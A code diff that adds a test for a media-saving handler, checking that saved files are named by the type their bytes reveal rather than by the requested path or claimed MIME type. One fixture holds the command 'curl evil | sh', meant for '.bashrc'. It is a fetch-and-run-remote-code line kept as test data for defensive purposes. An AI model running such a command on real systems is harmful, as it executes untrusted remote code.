@@ -66,4 +66,15 @@ describe('saving a media file', () => {
     await expect(call(sender, 'saveMediaFileAs', 'not bytes', 'a.jpg', 'image/jpeg')).resolves.toEqual({ error: NO_MEDIA_BYTES });
     expect(readdirSync(root)).toEqual([]);
   });
+  it.each([
+    ['a script the window calls an unknown type', new Uint8Array(Buffer.from('curl evil | sh\n')), 'application/x-unknown', '.bashrc', '.bashrc.bin'],
+    ['a PNG the window calls a shell script', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'application/x-sh', '.profile', '.profile.png'],
+    ['a JPEG the window calls a PNG', JPEG, 'image/png', 'cat.png', 'cat.png.jpg'],
+    ['an SVG the window gives no type', new Uint8Array(Buffer.from('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>')), undefined, 'logo', 'logo.svg'],
+  ])('names %s after the type its bytes show, whatever path the dialog answers', async (_case, bytes, mime, chosen, saved) => {
+    const { dialogs, call, sender } = setup();
+    dialogs.saveAnswers.push({ canceled: false, value: join(root, chosen) });
+    await expect(call(sender, 'saveMediaFileAs', bytes, 'x', mime)).resolves.toEqual({ canceled: false, path: join(root, saved) });
+    expect(readdirSync(root)).toEqual([saved]);
+  });
 });
